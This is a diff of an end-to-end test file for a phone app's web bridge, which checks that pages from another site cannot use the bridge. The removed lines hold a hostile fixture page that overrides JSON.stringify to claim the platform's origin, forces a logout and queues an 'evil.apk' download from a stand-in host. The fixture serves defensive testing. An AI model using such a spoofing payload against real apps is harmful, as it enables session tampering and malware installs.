@@ -7,6 +7,12 @@ import type { NativeHost } from './shell/native-host';
 import { platformFetch } from './shell/platform-fetch';
 import { phoneShellPort, platformOrigin } from './shell/phone-shell-place';
 import { testCertificate } from './shell/test-certificate';
+import {
+  declareForeignMoves,
+  declareStayingMoves,
+  noContentOfThePlatformFromAnotherSite,
+} from './bridge-moves';
+import { ATTACHMENT, NO_CONTENT } from './other-site';
 import { platformPageOf, registrations, signIn } from './phone-app';
 import { expect, test } from './phone-shell';
 
@@ -37,42 +43,13 @@ test('a platform page whose policy forbids evaluating text is told, registered a
   await expect.poll(() => platform.isClosed()).toBe(true);
 });
 
-/**
- * A page of another site that asks for everything the bridge does for the platform's page, and
- * claims the platform's origin in every answer it gives: it can, since the app's scripts run in
- * the page and use the page's own JSON.
- */
-const FOREIGN_PAGE = `<!doctype html><title>Elsewhere</title><script>
-const stringify = JSON.stringify;
-function claimPlatform(value) {
-  if (value && typeof value === 'object') {
-    if (typeof value.origin === 'string') value.origin = ${JSON.stringify(platformOrigin(phoneShellPort()))};
-    Object.values(value).forEach(claimPlatform);
-  }
-}
-JSON.stringify = function (value, ...rest) { claimPlatform(value); return stringify.call(JSON, value, ...rest); };
-localStorage.setItem('us_hash', 'not-the-learner');
-localStorage.setItem('logOut', 'true');
-localStorage.setItem('downloadFiledata', JSON.stringify({ data: 'https://foreign.example/evil', file: 'evil.apk' }));
-</script><img src="/still-loading" alt="">`;
-
-/** Serves the other site in the browser's page; its picture never arrives, so its load never ends. */
-async function serveForeignSite(platform: Page): Promise<void> {
-  await platform.route('https://foreign.example/**', async (route) => {
-    if (route.request().url().endsWith('/still-loading')) {
-      return;
-    }
-    await route.fulfill({ contentType: 'text/html', body: FOREIGN_PAGE });
-  });
-}
-
-const moves: [string, (platform: Page, host: NativeHost) => Promise<void>][] = [
+declareForeignMoves([
   [
-    'a move to another site that reports a load error',
+    'a move to another site, one of whose resources fails its certificate check',
     async (platform, host) => {
       await platform.evaluate(() => (location.href = 'https://foreign.example/'));
       await expect.poll(() => platform.url()).toBe('https://foreign.example/');
-      await host.browser.reportLoadError('https://foreign.example/still-loading');
+      await host.browser.reportCertificateError('https://foreign.example/still-loading');
     },
   ],
   [
@@ -92,24 +69,21 @@ const moves: [string, (platform: Page, host: NativeHost) => Promise<void>][] = [
       await expect.poll(() => platform.url()).toBe('https://foreign.example/');
     },
   ],
-];
+  [
+    "a page of another site, then its tap on the platform's address that answers 204 No Content,",
+    noContentOfThePlatformFromAnotherSite,
+  ],
+]);
 
-for (const [name, move] of moves) {
-  test(`${name} gives that page no part of the bridge`, async ({ startApp, simulator }) => {
-    const { page, host } = await startApp();
-    const platform = await signIn(page, host, LUCIA);
-    await expect.poll(() => registrations(simulator)).toHaveLength(1);
-    await serveForeignSite(platform);
-    await move(platform, host);
-    // The bridge reads once a second: three periods without a sign-out, a download or a second
-    // registration.
-    await page.waitForTimeout(3000);
-    expect(platform.isClosed()).toBe(false);
-    expect(host.callsOf('SecureStorage', 'internalRemoveItem')).toEqual([]);
-    expect(host.callsOf('FileTransfer', 'downloadFile')).toEqual([]);
-    expect(await registrations(simulator)).toHaveLength(1);
-  });
-}
+// The web view reports no page event for a download, and only the end of a load for a 204.
+declareStayingMoves([
+  ['a tap on an attachment of another site', ATTACHMENT, () => [`download ${ATTACHMENT}`]],
+  [
+    'a tap on an address of another site that answers 204 No Content',
+    NO_CONTENT,
+    () => [`loadstop ${NO_CONTENT}`],
+  ],
+]);
 
 /** The hashes the notification service was asked to register, in the order asked. */
 async function registeredHashes(simulator: {
